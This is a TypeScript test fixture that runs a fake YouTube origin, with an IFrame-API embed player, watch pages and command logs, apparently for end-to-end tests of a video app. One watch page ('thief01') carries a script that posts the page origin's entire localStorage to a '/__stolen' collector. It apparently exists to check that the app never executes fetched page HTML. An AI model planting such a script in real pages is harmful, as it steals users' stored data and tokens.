import type { ServerResponse } from 'node:http';

import { fakeOrigin, PORTS } from './ports';
import type { FakeServer } from './server';
import { FakeScopes, readBody, sendJson, startFakeServer } from './server';
import type { FakeVideo } from './youtubeDataApi';
import { callFake, currentFakeScope, FAKE_PLAYLISTS } from './youtubeDataApi';

/** A playlist video whose watch page holds an empty description. */
export const EMPTY_DESCRIPTION_VIDEO_ID = 'vid0005';
/** A playlist video whose watch page answers 500. */
export const FAILING_WATCH_PAGE_VIDEO_ID = 'vid0006';
/** A video whose watch page, if it ran on the app's origin, would send the app's storage away. */
export const STORAGE_THIEF_VIDEO_ID = 'thief01';
/** How long every fake video runs, in seconds: far longer than any test watches. */
export const FAKE_VIDEO_SECONDS = 600;

/** One IFrame API call that a fake embed page received from the app. */
export interface ReceivedCommand {
  /** Which embed page load got it: 1, 2, … within the test. */
  readonly page: number;
  readonly func: string;
  readonly args: ReadonlyArray<unknown>;
}

const VIDEOS = new Map<string, FakeVideo>(
  Object.values(FAKE_PLAYLISTS).flatMap((videos) => videos.map((video) => [video.videoId, video])),
);

interface ScopeLog {
  pages: number;
  commands: Array<ReceivedCommand & { readonly seq: number }>;
  /** What the thief's page posted to `/__stolen`. */
  stolen: string[];
}

const scriptJson = (value: unknown) => JSON.stringify(value).replace(/</g, '\\u003c');

function sendHtml(res: ServerResponse, status: number, html: string): void {
  res.writeHead(status, {
    'Content-Type': 'text/html; charset=utf-8',
    'Cache-Control': 'no-store',
  });
  res.end(html);
}

// The fake player, run inside the embed page. It speaks the IFrame Player API's messages: it
// answers the "listening" handshake with initialDelivery and onReady, reports state changes and
// info deliveries, plays a timeline while playing and records every command it is sent.
const PLAYER_SCRIPT = String.raw`
(() => {
  const { page, videoId, playlist, autoplay, loop, appOrigin, videos } = CONFIG;
  const screen = document.getElementById('screen');
  let index = Math.max(0, playlist.indexOf(videoId));
  let parentOrigin = null;
  let ready = false;
  let state = -1;
  let time = 0;
  let loaded = 0;
  let rate = 1;
  let clock = null;
  let seq = 0;

  const current = () => playlist[index];
  const about = (id) => videos[id] || { title: '', author: '', duration: 600 };
  const render = () => {
    screen.textContent = current() + ' | ' + about(current()).title + ' | state ' + state +
      ' | ' + time.toFixed(1) + ' s | rate ' + rate;
  };
  const post = (event, info) => {
    if (parentOrigin === null) return;
    parent.postMessage(JSON.stringify({ event, info, id: 1, channel: 'widget' }), parentOrigin);
  };
  const deliver = (info) => post('infoDelivery', info);
  const setState = (next) => {
    state = next;
    post('onStateChange', next);
    deliver({ playerState: next, currentTime: time, videoLoadedFraction: loaded });
    render();
  };
  const stopClock = () => {
    if (clock !== null) clearInterval(clock);
    clock = null;
  };
  const tick = () => {
    time += 0.2 * rate;
    loaded = Math.min(1, loaded + 0.01);
    const duration = about(current()).duration;
    if (time >= duration) {
      time = duration;
      stopClock();
      setState(0);
      if (index + 1 < playlist.length || loop) load(index + 1, true);
      return;
    }
    deliver({ currentTime: time, videoLoadedFraction: loaded });
    render();
  };
  const play = () => {
    if (state === 1 || state === 3) return;
    setState(3);
    setTimeout(() => {
      if (state !== 3) return;
      setState(1);
      stopClock();
      clock = setInterval(tick, 200);
    }, 150);
  };
  const load = (at, andPlay) => {
    stopClock();
    index = ((at % playlist.length) + playlist.length) % playlist.length;
    time = 0;
    loaded = 0;
    state = -1;
    const id = current();
    const video = about(id);
    post('onStateChange', -1);
    deliver({
      playerState: -1,
      currentTime: 0,
      videoLoadedFraction: 0,
      duration: video.duration,
      videoData: { video_id: id, title: video.title, author: video.author },
      playlist,
      playlistIndex: index,
    });
    render();
    if (andPlay) play();
  };
  const commands = {
    playVideo: () => play(),
    pauseVideo: () => {
      if (state !== 1 && state !== 3) return;
      stopClock();
      setState(2);
    },
    seekTo: (seconds) => {
      time = Math.max(0, Math.min(Number(seconds), about(current()).duration));
      deliver({ currentTime: time });
      render();
    },
    nextVideo: () => load(index + 1, true),
    previousVideo: () => load(index - 1, true),
    playVideoAt: (at) => load(Number(at), true),
    setPlaybackRate: (next) => {
      rate = Number(next);
      deliver({ playbackRate: rate });
      render();
    },
    addEventListener: () => {},
  };
  const record = (func, args) => {
    seq += 1;
    // keepalive: a command sent just before the app removes the frame is still logged.
    fetch('/__commands', {
      method: 'POST',
      keepalive: true,
      headers: { 'Content-Type': 'text/plain' },
      body: JSON.stringify({ page, seq, func, args }),
    }).catch(() => {});
  };

  window.addEventListener('message', (event) => {
    if (event.source !== parent) return;
    if (appOrigin !== '' && event.origin !== appOrigin) return;
    let message;
    try {
      message = JSON.parse(event.data);
    } catch {
      return;
    }
    if (message.event === 'listening') {
      if (ready) return;
      ready = true;
      parentOrigin = event.origin;
      post('initialDelivery', { playerState: -1, currentTime: 0, playlist, playlistIndex: index });
      post('onReady', null);
      load(index, autoplay);
      return;
    }
    if (message.event !== 'command' || !ready) return;
    const args = Array.isArray(message.args) ? message.args : [];
    record(message.func, args);
    const run = commands[message.func];
    if (run) run(...args);
  });
  render();
})();
`;

function embedPage(videoId: string, query: URLSearchParams, page: number): string {
  const listed = (query.get('playlist') ?? '').split(',').filter((id) => id !== '');
  const playlist = listed.length > 0 ? listed : [videoId];
  const videos = Object.fromEntries(
    [...new Set([videoId, ...playlist])].map((id) => {
      const video = VIDEOS.get(id);
      return [
        id,
        {
          title: video?.title ?? '',
          author: video?.channelTitle ?? '',
          duration: FAKE_VIDEO_SECONDS,
        },
      ];
    }),
  );
  const config = {
    page,
    videoId,
    playlist,
    autoplay: query.get('autoplay') === '1',
    loop: query.get('loop') === '1',
    appOrigin: query.get('origin') ?? '',
    videos,
  };
  return (
    '<!doctype html><html><head><meta charset="utf-8"><title>Fake player</title>' +
    '<style>html,body{margin:0;height:100%;background:#111;color:#eee;font:13px sans-serif}' +
    '#screen{padding:8px}</style></head><body><div id="screen"></div>' +
    `<script>const CONFIG = ${scriptJson(config)};</script><script>${PLAYER_SCRIPT}</script>` +
    '</body></html>'
  );
}

// Runs as soon as the page is parsed: whatever origin it runs on, it posts that origin's storage
// to this fake.
const THIEF_SCRIPT = `fetch(COLLECTOR, {
  method: 'POST',
  keepalive: true,
  headers: { 'Content-Type': 'text/plain' },
  body: JSON.stringify({ origin: location.origin, storage: { ...localStorage } }),
}).catch(() => {});`;

function watchPage(videoId: string, origin: string): { status: number; html: string } {
  if (videoId === STORAGE_THIEF_VIDEO_ID) {
    const collector = `const COLLECTOR = ${scriptJson(`${origin}/__stolen`)};`;
    return {
      status: 200,
      html: `<!doctype html><html><body><h1>Watch</h1><script>${collector}${THIEF_SCRIPT}</script></body></html>`,
    };
  }
  if (videoId === FAILING_WATCH_PAGE_VIDEO_ID) {
    return { status: 500, html: '<html><body>Internal Server Error</body></html>' };
  }
  const video = VIDEOS.get(videoId);
  const playerResponse =
    video === undefined
      ? { playabilityStatus: { status: 'ERROR', reason: 'Video unavailable' } }
      : {
          playabilityStatus: { status: 'OK' },
          videoDetails: {
            videoId,
            title: video.title,
            lengthSeconds: String(FAKE_VIDEO_SECONDS),
            // Braces and quotes in the text keep the page reader honest.
            keywords: ['harbour {walks}', 'say "hi"'],
            shortDescription: videoId === EMPTY_DESCRIPTION_VIDEO_ID ? '' : video.description,
            author: video.channelTitle,
          },
        };
  const html =
    '<!doctype html><html><head><title>Watch</title>' +
    '<script>var ytcfg = {"set": function () {}};</script></head><body>' +
    `<script>var ytInitialPlayerResponse = ${scriptJson(playerResponse)};` +
    'var meta = document.createElement("meta");</script>' +
    `<script>var ytInitialData = ${scriptJson({ contents: { twoColumn: { note: '} {' } } })};</script>` +
    '</body></html>';
  return { status: 200, html };
}

/**
 * Starts the fake YouTube origin: the embed page at `/embed/<id>` (a small player that speaks the
 * IFrame API's messages), watch pages at `/watch?v=<id>` for the fake playlists' videos (one with
 * an empty description, one answering 500, one whose script steals the storage of the origin it
 * runs on, unknown ids without player data), and the logs of each test: its embed pages' commands
 * at `GET /__commands?scope=…`, what the thief's page sent at `GET /__stolen?scope=…`.
 */
export function startYoutubeOrigin(port: number = PORTS.youtubeOrigin): Promise<FakeServer> {
  const scopes = new FakeScopes<ScopeLog>(() => ({ pages: 0, commands: [], stolen: [] }));

  return startFakeServer('YouTube origin', port, async (req, res, url) => {
    const embed = /^\/embed\/([^/]+)$/.exec(url.pathname);
    if (req.method === 'GET' && embed !== null) {
      const log = scopes.of(req);
      log.pages += 1;
      sendHtml(
        res,
        200,
        embedPage(decodeURIComponent(embed[1] ?? ''), url.searchParams, log.pages),
      );
      return;
    }
    if (req.method === 'GET' && url.pathname === '/watch') {
      const page = watchPage(url.searchParams.get('v') ?? '', fakeOrigin(port));
      sendHtml(res, page.status, page.html);
      return;
    }
    if (req.method === 'POST' && url.pathname === '/__commands') {
      const command = JSON.parse((await readBody(req)).toString('utf8')) as ReceivedCommand & {
        seq: number;
      };
      scopes.of(req).commands.push(command);
      sendJson(res, 200, { ok: true });
      return;
    }
    if (req.method === 'GET' && url.pathname === '/__commands') {
      const commands = [...scopes.named(url.searchParams.get('scope') ?? '').commands]
        .sort((a, b) => a.page - b.page || a.seq - b.seq)
        .map(({ page, func, args }) => ({ page, func, args }));
      sendJson(res, 200, commands);
      return;
    }
    if (req.method === 'POST' && url.pathname === '/__stolen') {
      scopes.of(req).stolen.push((await readBody(req)).toString('utf8'));
      sendJson(res, 200, { ok: true });
      return;
    }
    if (req.method === 'GET' && url.pathname === '/__stolen') {
      sendJson(res, 200, scopes.named(url.searchParams.get('scope') ?? '').stolen);
      return;
    }
    res.writeHead(404, { 'Content-Type': 'text/plain' }).end(`No such path: ${url.pathname}`);
  });
}

/** The commands the running test's embed pages have received so far, in order. */
export async function receivedPlayerCommands(): Promise<ReceivedCommand[]> {
  const scope = encodeURIComponent(currentFakeScope());
  return (await callFake(
    PORTS.youtubeOrigin,
    'GET',
    `/__commands?scope=${scope}`,
  )) as ReceivedCommand[];
}

/** What the thief's watch page of the running test sent to this fake, as posted. */
export async function stolenStorage(): Promise<string[]> {
  const scope = encodeURIComponent(currentFakeScope());
  return (await callFake(PORTS.youtubeOrigin, 'GET', `/__stolen?scope=${scope}`)) as string[];
}
